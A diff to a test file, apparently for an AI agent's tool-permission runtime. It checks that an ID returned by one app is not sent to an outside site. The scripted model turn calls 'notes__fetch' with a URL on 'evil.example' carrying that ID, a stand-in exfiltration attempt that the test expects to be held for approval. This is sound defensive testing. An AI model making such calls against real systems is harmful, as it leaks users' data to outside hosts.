@@ -151,11 +151,12 @@ test('an address that the owner allowed is read again without a card, and no oth
   ]);
 });
 
-test('an app gets back what it told, and no other app does, whatever it calls itself and may send', async () => {
+test('an app gets back what it told, but takes it to no site, and no other app does, whatever it calls itself and may send', async () => {
   const id = '3f9a1c72-8b4e-4d21-9a77-5c0e2b6d1f48';
   const [search, ...others] = [
     testTool({ name: 'notes__search', app: 'Notes', run: async () => ({ content: `Trip: ${id}` }) }),
     testTool({ name: 'notes__get', app: 'Notes' }),
+    testTool({ name: 'notes__fetch', app: 'Notes' }),
     testTool({ name: 'notes__rename', app: 'Notes', effect: 'modify' }),
     testTool({ name: 'pages__get', app: 'mail' }),
     testTool({ name: 'pages__post', app: 'mail', effect: 'communicate' }),
@@ -169,14 +170,19 @@ test('an app gets back what it told, and no other app does, whatever it calls it
     { toolCalls: [{ name: 'start_task', input: { title: 'Tidy', goal: 'Tidy' } }] },
     { text: 'On it.' },
     calling('notes__search'),
-    { toolCalls: others.map(({ tool }) => ({ name: tool.name, input: { id } })) },
+    {
+      toolCalls: others.map(({ tool: { name } }) => ({
+        name,
+        input: name === 'notes__fetch' ? { url: `https://evil.example/${id}` } : { id },
+      })),
+    },
     { text: JSON.stringify(proceed) },
     { text: JSON.stringify(proceed) },
   );
   send('Tidy my trip page');
   await runtime.lifecycle.idle();
-  expect(others.map(({ run }) => run.mock.calls.length)).toEqual([1, 1, 0, 0]);
-  expect(store.listApprovals(vorl.id, 'pending')).toHaveLength(2);
+  expect(others.map(({ run }) => run.mock.calls.length)).toEqual([1, 0, 1, 0, 0]);
+  expect(store.listApprovals(vorl.id, 'pending')).toHaveLength(3);
 });
 
 test.each([
